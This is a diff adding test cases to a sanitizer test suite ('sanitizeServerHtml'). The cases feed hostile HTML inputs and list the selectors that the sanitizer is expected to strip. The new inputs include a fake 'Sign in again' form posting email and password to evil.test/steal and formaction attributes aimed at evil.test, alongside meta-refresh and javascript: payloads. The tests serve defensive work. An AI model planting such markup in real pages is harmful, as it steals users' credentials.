@@ -32,6 +32,27 @@ describe('sanitizeServerHtml', () => {
     ['an object element', '<object data="https://x.test/a.swf"></object>', 'object'],
     ['an embed element', '<embed src="https://x.test/a.swf">', 'embed'],
     ['a form action script', '<form action="javascript:alert(1)"><button>Go</button></form>', '[action]'],
+    [
+      'a fake sign-in form that posts elsewhere',
+      '<form action="https://evil.test/steal" method="post"><input name="email">' +
+        '<input type="password" name="password"><button type="submit">Sign in again</button></form>',
+      'form, input, button, [action]',
+    ],
+    [
+      'a form control outside a form',
+      '<input type="password" form="f"><button formaction="https://evil.test">Go</button>',
+      'input, button, [formaction]',
+    ],
+    [
+      'a select and a text area',
+      '<select><option>a</option></select><textarea>note</textarea>',
+      'select, textarea',
+    ],
+    [
+      'a form address on another element',
+      '<a href="https://ok.test" formaction="https://evil.test">x</a>',
+      '[formaction]',
+    ],
     ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test">', 'meta'],
     ['a base element', '<base href="https://evil.test/">', 'base'],
     ['a data: image', '<img src="data:image/svg+xml;base64,PHN2Zz4=">', 'img'],
